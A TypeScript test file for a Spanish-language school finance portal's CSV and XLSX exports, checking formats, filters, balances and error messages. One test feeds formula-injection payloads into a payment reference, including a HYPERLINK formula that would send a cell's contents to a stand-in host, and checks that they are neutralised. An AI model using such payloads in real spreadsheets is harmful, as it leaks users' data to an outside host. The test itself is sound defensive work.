// The exports read back as a person's spreadsheet would read them: the CSV parsed as Excel in a
// Spanish locale parses it, the workbook opened with exceljs; and checked against what the portal
// itself shows (a period's balances are those of the student's Finanzas).
import { PassThrough } from 'node:stream';
import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { EstadoPago } from '../src/db/schema_finanzas.js';
import {
  DECIDIDO_CON_HERRAMIENTA,
  ErrorExportacion,
  exportar,
  type PedidoExportacion,
  type TipoExportacion,
} from '../src/domain/exportaciones.js';
import { escribirExportacion, type FormatoExportacion } from '../src/exportacion/escribir.js';
import { fechaLocal } from '../src/nucleo/fechas.js';
import type { TablaExportable } from '../src/nucleo/tabla_exportable.js';
import { conToken, crearAppPrueba, EMAIL_DEMO, estudianteSinCuenta, iniciarSesion, type AppPrueba } from './helpers.js';

let p: AppPrueba;
/**
 * Exports are asked for by the period's code, while the test app hands out ids, so the code is
 * looked up once at the start.
 */
let codigoActual: string;
beforeAll(async () => {
  p = await crearAppPrueba();
  codigoActual = (
    await p.db.selectFrom('periodos').select('codigo').where('id', '=', p.ids.periodos.actual).executeTakeFirstOrThrow()
  ).codigo;
});
afterAll(async () => {
  await p?.cerrar();
});

async function archivo(tabla: TablaExportable, formato: FormatoExportacion): Promise<Buffer> {
  const destino = new PassThrough();
  const trozos: Buffer[] = [];
  // The listener is attached before writing starts. It keeps the stream flowing, so a file larger
  // than the stream's buffer does not stall the writer waiting for a reader.
  destino.on('data', (b: Buffer) => trozos.push(b));
  await escribirExportacion(tabla, formato, destino);
  return Buffer.concat(trozos);
}

/** The CSV as Excel in Spanish reads it: UTF-8 after its BOM, ";" between cells; rows as header → text. */
async function csv(tipo: TipoExportacion, pedido: PedidoExportacion) {
  // Each call runs the export again on the current database, so a test sees the rows it has just
  // changed. The raw bytes are returned too, because parsing strips the BOM and the separators
  // that the format test checks.
  const bytes = await archivo(await exportar(p.db, p.reloj(), tipo, pedido), 'csv');
  return {
    bytes,
    filas: parse(bytes, { bom: true, delimiter: ';', columns: true, record_delimiter: '\r\n' }) as Record<
      string,
      string
    >[],
  };
}

async function libro(tipo: TipoExportacion, pedido: PedidoExportacion) {
  const wb = new ExcelJS.Workbook();
  // The cast only reconciles the Buffer with the type exceljs declares. The tests read the first
  // sheet.
  await wb.xlsx.load((await archivo(await exportar(p.db, p.reloj(), tipo, pedido), 'xlsx')) as unknown as ArrayBuffer);
  return wb.worksheets[0];
}

/** A payment of the demo student, with when it was sent as the server's local day. */
async function unPago(estado: string) {
  // Ordering by id makes the choice repeatable: the oldest payment in that state. If the seed had
  // none, this would throw here instead of failing later in a less clear way.
  const pago = await p.db
    .selectFrom('pagos')
    .selectAll()
    .where('estudiante_id', '=', p.ids.estudiantes.demo)
    .where('estado', '=', estado as EstadoPago)
    .orderBy('id')
    .executeTakeFirstOrThrow();
  // The export's range counts local days, so the day must not be cut from the stored timestamp,
  // which can fall on another date in UTC.
  return { ...pago, dia: fechaLocal(new Date(pago.creado_en)) };
}

/**
 * '2026-03-01' becomes '01/03/2026'.
 */
const ddmmaaaa = (fecha: string) => fecha.split('-').reverse().join('/');

describe('pagos en CSV', () => {
  it('es el CSV de Excel en español: BOM, «;», CRLF, coma decimal, fechas dd/mm/aaaa', async () => {
    const pago = await unPago(EstadoPago.Aprobado);
    const { bytes, filas } = await csv('pagos', { desde: pago.dia, hasta: pago.dia });
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const texto = bytes.toString('utf8');
    expect(texto.split('\r\n')[0]).toBe(
      '\uFEFFNúmero RC;Enviado el;Cédula;Estudiante;Concepto;Período;Monto;Método;Referencia;Estado;Decidido por;Decidido el;Motivo del rechazo;A saldo a favor',
    );
    // Once every CRLF pair is removed, a remaining line feed would be a line ended in the wrong
    // way.
    expect(texto.replace(/\r\n/g, '')).not.toMatch(/\n/);
    const fila = filas.find((f) => f['Número RC'] === pago.numero_comprobante)!;
    // The amount uses two decimals and a comma, so 120 is written as 120,00.
    expect(fila).toMatchObject({
      Cédula: '1712345678',
      Monto: pago.monto.toFixed(2).replace('.', ','),
      Estado: 'Aprobado',
      'Decidido por': DECIDIDO_CON_HERRAMIENTA,
    });
    expect(fila['Enviado el']).toMatch(new RegExp(`^${ddmmaaaa(pago.dia)} \\d{2}:\\d{2}$`));
    expect(fila['Decidido el']).toMatch(/^\d{2}\/\d{2}\/\d{4} \d{2}:\d{2}$/);
  });

  it('las fechas incluyen los dos días del rango, del día local del servidor, y filtran por estado', async () => {
    const pago = await unPago(EstadoPago.Aprobado);
    // Receipt numbers of the exported rows, enough to tell whether the payment fell inside the
    // range.
    const numeros = async (pedido: PedidoExportacion) => (await csv('pagos', pedido)).filas.map((f) => f['Número RC']);
    expect(await numeros({ desde: pago.dia, hasta: pago.dia })).toContain(pago.numero_comprobante);
    // A date with a time and no zone is read as local, whereas a bare date would be read as UTC.
    // Starting from noon keeps the step on the previous day even if a clock change makes a day 23
    // or 25 hours long, and setDate crosses month boundaries by itself.
    const antes = new Date(`${pago.dia}T12:00:00`);
    antes.setDate(antes.getDate() - 1);
    expect(await numeros({ desde: fechaLocal(antes), hasta: fechaLocal(antes) })).not.toContain(
      pago.numero_comprobante,
    );
    // A range wide enough to take in the whole seed, so only the state filter separates the
    // exports below.
    const todos = await csv('pagos', { desde: '2000-01-01', hasta: '2100-12-31' });
    const rechazados = await csv('pagos', { desde: '2000-01-01', hasta: '2100-12-31', estado: 'Rechazado' });
    // `every` is true for an empty list, so the export must first be shown to have rows.
    expect(rechazados.filas.length).toBeGreaterThan(0);
    expect(rechazados.filas.every((f) => f.Estado === 'Rechazado' && f['Motivo del rechazo'] !== '')).toBe(true);
    // Filtering by state must give the same rows, in the same order, as picking them from the full
    // export.
    expect(todos.filas.filter((f) => f.Estado === 'Rechazado')).toEqual(rechazados.filas);
    // In review: nobody has decided yet.
    const enRevision = await csv('pagos', { desde: '2000-01-01', hasta: '2100-12-31', estado: 'en-revision' });
    expect(enRevision.filas.length).toBeGreaterThan(0);
    for (const f of enRevision.filas) expect([f['Decidido por'], f['Decidido el']]).toEqual(['', '']);
  });

  it('«Decidido por» nombra a quien decidió desde la consola', async () => {
    const pago = await unPago(EstadoPago.Rechazado);
    // The staff member goes in first because the audit row needs the generated id.
    const { id: personalId } = await p.db
      .insertInto('personal')
      .values({
        correo: 'rosa.paz@varelun.edu.ec',
        nombre: 'Rosa Paz',
        rol: 'secretaria',
        activo: 1,
        creado_en: p.reloj().toISOString(),
      })
      .returning('id')
      .executeTakeFirstOrThrow();
    // The audit row is tied to the payment through `objeto`, written as pago: and the id. The
    // expected cell then joins the staff member's name and address.
    await p.db
      .insertInto('auditoria_personal')
      .values({
        creada_en: p.reloj().toISOString(),
        personal_id: personalId,
        correo: 'rosa.paz@varelun.edu.ec',
        accion: 'rechazo',
        direccion: '10.0.0.1',
        estudiante_id: pago.estudiante_id,
        objeto: `pago:${pago.id}`,
        detalle: null,
      })
      .execute();
    const { filas } = await csv('pagos', { desde: pago.dia, hasta: pago.dia });
    expect(filas.find((f) => f['Número RC'] === pago.numero_comprobante)!['Decidido por']).toBe(
      'Rosa Paz (rosa.paz@varelun.edu.ec)',
    );
  });
});

describe('fórmulas en las celdas', () => {
  // What a student may type as a payment's reference, and what each export keeps of it.
  it.each([
    ['=HYPERLINK("http://x.example/?"&A1;"ver")', `'=HYPERLINK("http://x.example/?"&A1;"ver")`],
    ['+593 99 123 4567', `'+593 99 123 4567`],
    ['-2+3', `'-2+3`],
    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
    ['\t=1+1', `'\t=1+1`],
    ['\r=1+1', `'\r=1+1`],
    ['Depósito 123; "agencia" norte', 'Depósito 123; "agencia" norte'],
    ['12345', '12345'],
  ])('%j', async (referencia, enCsv) => {
    const pago = await unPago(EstadoPago.Aprobado);
    // Each row overwrites the reference of the same payment, so no case depends on the one before.
    // The change stays in the shared database for later tests, which do not look at this column.
    await p.db.updateTable('pagos').set({ referencia }).where('id', '=', pago.id).execute();
    const { filas } = await csv('pagos', { desde: pago.dia, hasta: pago.dia });
    // A leading =, +, -, @, tab or carriage return gets an apostrophe in front, so a spreadsheet
    // takes the cell as text. Plain text and digits stay as they are, and the semicolon and quotes
    // inside a reference survive the round trip.
    expect(filas.find((f) => f['Número RC'] === pago.numero_comprobante)!.Referencia).toBe(enCsv);
    // In the workbook a text is a text: never a formula, and kept as typed.
    const hoja = await libro('pagos', { desde: pago.dia, hasta: pago.dia });
    // getRows takes a first row and a count: with 5 rows in the sheet, it reads 4 from row 2 and
    // so skips the header. Column 1 holds the receipt number and column 9 the reference.
    const fila = hoja.getRows(2, hoja.rowCount - 1)!.find((r) => r.getCell(1).value === pago.numero_comprobante)!;
    expect(fila.getCell(9).type).toBe(ExcelJS.ValueType.String);
    // (XML keeps a carriage return as a line feed.)
    expect(fila.getCell(9).value).toBe(referencia.replace(/\r/g, '\n'));
  });
});

describe('pagos en XLSX', () => {
  it('montos como números y fechas como fechas del día local', async () => {
    const pago = await unPago(EstadoPago.Aprobado);
    const hoja = await libro('pagos', { desde: pago.dia, hasta: pago.dia });
    expect(hoja.getRow(1).getCell(1).value).toBe('Número RC');
    expect(hoja.getRow(1).font?.bold).toBe(true);
    const fila = hoja.getRows(2, hoja.rowCount - 1)!.find((r) => r.getCell(1).value === pago.numero_comprobante)!;
    // Column 7 is the amount. It must equal the stored number, not the comma-decimal text of the
    // CSV; the thousands and decimals come from the cell's format.
    expect(fila.getCell(7).value).toBe(pago.monto);
    expect(fila.getCell(7).numFmt).toBe('#,##0.00');
    const enviado = fila.getCell(2).value as Date;
    expect(enviado).toBeInstanceOf(Date);
    // Excel keeps the wall clock: the UTC fields hold the server's local date and time.
    const local = new Date(pago.creado_en);
    // Compared down to the hour, which is where reading the UTC time as if it were local would
    // show up.
    expect([enviado.getUTCFullYear(), enviado.getUTCMonth(), enviado.getUTCDate(), enviado.getUTCHours()]).toEqual([
      local.getFullYear(),
      local.getMonth(),
      local.getDate(),
      local.getHours(),
    ]);
    expect(fila.getCell(2).numFmt).toBe('dd/mm/yyyy hh:mm');
  });
});

describe('obligaciones de un período', () => {
  it('con los saldos y estados que el estudiante ve en Finanzas', async () => {
    const token = await iniciarSesion(p.app, EMAIL_DEMO);
    const r = await conToken(p.app, token, {
      method: 'GET',
      url: `/api/estudiante/obligaciones?periodo_id=${p.ids.periodos.actual}`,
    });
    const enFinanzas = r.json().data as Array<{
      tipo: string;
      numero_cuota: number;
      saldo: number;
      total_pagado: number;
      en_revision: number;
      estado: string;
      fecha_vencimiento: string | null;
    }>;
    expect(enFinanzas.length).toBeGreaterThan(0);
    const { filas } = await csv('obligaciones', { periodo: codigoActual });
    // The export covers all students of the period, so only the demo student's rows are kept for
    // the comparison with Finanzas.
    const suyas = filas.filter((f) => f.Cédula === '1712345678');
    const dinero = (n: number) => n.toFixed(2).replace('.', ',');
    // Both sides are sorted because the two lists need not share an order. An instalment number
    // above 0 is added to the concept, as in COLEGIATURA CUOTA 3, and 0 leaves the type alone; a
    // missing due date becomes an empty cell.
    expect(suyas.map((f) => [f.Concepto, f.Pagado, f['En revisión'], f.Saldo, f.Estado, f.Vencimiento]).sort()).toEqual(
      enFinanzas
        .map((o) => [
          o.numero_cuota > 0 ? `${o.tipo} CUOTA ${o.numero_cuota}` : o.tipo,
          dinero(o.total_pagado),
          dinero(o.en_revision),
          dinero(o.saldo),
          o.estado,
          o.fecha_vencimiento ? ddmmaaaa(o.fecha_vencimiento) : '',
        ])
        .sort(),
    );
    const vencidas = await csv('obligaciones', { periodo: codigoActual, estado: 'vencido' });
    // Guards the next check, which would pass on an export without rows.
    expect(vencidas.filas.length).toBeGreaterThan(0);
    expect(vencidas.filas.every((f) => f.Estado === 'Vencido')).toBe(true);
  });

  it('en XLSX, el vencimiento es una fecha y los saldos números', async () => {
    const hoja = await libro('obligaciones', { periodo: codigoActual });
    // Row 2 is the first obligation after the header, and it needs a due date for the check to
    // hold. Column 6 is the due date and column 12 the balance.
    const fila = hoja.getRow(2);
    expect(fila.getCell(6).value).toBeInstanceOf(Date);
    expect(typeof fila.getCell(12).value).toBe('number');
  });
});

describe('estudiantes de un período', () => {
  it('los matriculados, con si ya activaron su cuenta', async () => {
    const email = await estudianteSinCuenta(p.db, 'Pedro Pablo');
    // The helper's address is turned back into its capitalised form, Ana.Importada, before the
    // lookup, since that is how the row is stored.
    const { id } = await p.db
      .selectFrom('estudiantes')
      .select('id')
      .where('email', '=', email.replace('ana.importada', 'Ana.Importada'))
      .executeTakeFirstOrThrow();
    // The export lists enrolments of a period, so the student has to be enrolled to appear. The
    // number MAT-IMP-1 also serves to find the row afterwards.
    await p.db
      .insertInto('matriculas')
      .values({
        estudiante_id: id,
        periodo_id: p.ids.periodos.actual,
        numero: 'MAT-IMP-1',
        estado: 'Habilitada',
        semestre: 1,
        creada_en: p.reloj().toISOString(),
      })
      .execute();
    const { filas } = await csv('estudiantes', { periodo: codigoActual });
    expect(filas.find((f) => f.Correo === EMAIL_DEMO)).toMatchObject({ 'Cuenta activada': 'Sí', Cédula: '1712345678' });
    expect(filas.find((f) => f.Matrícula === 'MAT-IMP-1')).toMatchObject({
      Nombres: 'Pedro Pablo',
      Semestre: '1',
      'Estado de la matrícula': 'Habilitada',
      'Cuenta activada': 'No',
    });
    const apellidos = filas.map((f) => f.Apellidos);
    // The order expected is that of plain string comparison, by character code: an initial such as
    // Á comes after Z, unlike in a Spanish dictionary order. The copy is needed because sort
    // changes the array in place.
    expect(apellidos).toEqual([...apellidos].sort((a, b) => (a < b ? -1 : a > b ? 1 : 0)));
  });
});

describe('pedidos que no se pueden exportar', () => {
  // Each row breaks one rule and expects the message that explains it. 2026-02-30 has the right
  // form but is not a day of the calendar. The obligations row with both a period and a date
  // expects the complaint about dates, whatever the period code.
  it.each<[TipoExportacion, PedidoExportacion, RegExp]>([
    ['pagos', {}, /por fechas \(--desde y --hasta\) o por período/],
    ['pagos', { desde: '2026-03-01' }, /Indica las dos fechas/],
    ['pagos', { desde: '2026-02-30', hasta: '2026-03-01' }, /--desde debe ser una fecha AAAA-MM-DD válida/],
    ['pagos', { desde: '2026-03-02', hasta: '2026-03-01' }, /es posterior a --hasta/],
    ['pagos', { periodo: 'NO-EXISTE' }, /No existe el período "NO-EXISTE"/],
    ['pagos', { desde: '2026-03-01', hasta: '2026-03-01', estado: 'pagadito' }, /Estado desconocido: "pagadito"/],
    ['obligaciones', {}, /por período: indica --periodo/],
    ['obligaciones', { periodo: 'X', desde: '2026-03-01' }, /no por fechas/],
    ['estudiantes', { periodo: 'P', estado: 'aprobado' }, /no se filtra por estado/],
  ])('%s %j', async (tipo, pedido, mensaje) => {
    // toThrow takes either a class or a pattern, so the export is requested twice: once for the
    // error type, once for its message.
    await expect(exportar(p.db, p.reloj(), tipo, pedido)).rejects.toThrow(ErrorExportacion);
    await expect(exportar(p.db, p.reloj(), tipo, pedido)).rejects.toThrow(mensaje);
  });
});
